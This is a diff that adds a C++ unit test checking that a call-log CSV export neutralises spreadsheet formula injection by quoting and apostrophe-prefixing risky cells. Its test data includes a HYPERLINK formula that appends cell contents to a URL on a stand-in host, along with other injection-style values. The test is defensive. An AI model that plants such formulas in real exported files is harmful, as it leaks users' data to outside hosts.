@@ -280,6 +280,36 @@ TEST(CallLogHandlerTest, ExportWritesQuotedCsvAndPacksIt) {
     EXPECT_EQ(104u, std::string(kHeader).size());
 }
 
+TEST(CallLogHandlerTest, ExportedCellsNeverReadAsFormulas) {
+    ExportHost e;
+    e.host.scriptCalls({call(1, 3, "2024-05-01", "10:00:00", "1001", R"(=HYPERLINK("http://x.example/?"&A1,"Call back"))"),
+                        call(2, 3, "2024-05-01", "10:00:00", "+4930123"),
+                        call(3, 3, "2024-05-01", "10:00:00", "*21#", "", "@sip", "-pbx"),
+                        call(4, 3, "2024-05-01", "10:00:00", "1004", "+49 30 123", "\tx", "+"),
+                        call(5, 3, "2024-05-01", "10:00:00", "1005", "\r=1", "-", "a=1")});
+    const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
+    EXPECT_EQ(answer("export", "OK", 0, R"({ "url": "http://192.0.2.7/download/CallLog.tgz" })"), run.text);
+    EXPECT_EQ(std::string(kHeader) +
+                  "1,Missed,0,2024-05-01,10:00:00,pbx,door,5060,sip.example,"
+                  "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Call back\"\")\",5062\n"
+                  "2,Missed,0,2024-05-01,10:00:00,pbx,door,5060,sip.example,+4930123,5062\n"
+                  "3,Missed,0,2024-05-01,10:00:00,'-pbx,door,5060,'@sip,*21#,5062\n"
+                  "4,Missed,0,2024-05-01,10:00:00,+,door,5060,'\tx,'+49 30 123,5062\n"
+                  "5,Missed,0,2024-05-01,10:00:00,a=1,door,5060,'-,\"'\r=1\",5062\n",
+              readFile(e.csv()));
+
+    const std::vector<std::pair<std::string, std::string>> cells = {
+        {"", ""},           {"=1+2", "'=1+2"},  {"+", "+"},         {"+1*2#", "+1*2#"},
+        {"+1 2", "'+1 2"},  {"-1", "'-1"},      {"@A1", "'@A1"},    {"\t", "'\t"},
+        {"\r\n", "\"'\r\n\""}, {"a=b", "a=b"},  {"=a,b", "\"'=a,b\""}, {"#1", "#1"},
+    };
+    for (const auto& cell : cells) {
+        std::string out;
+        appendCsvField(out, cell.first);
+        EXPECT_EQ(cell.second, out) << cell.first;
+    }
+}
+
 struct ExportFailure {
     const char* name;
     std::function<void(ExportHost&)> script;
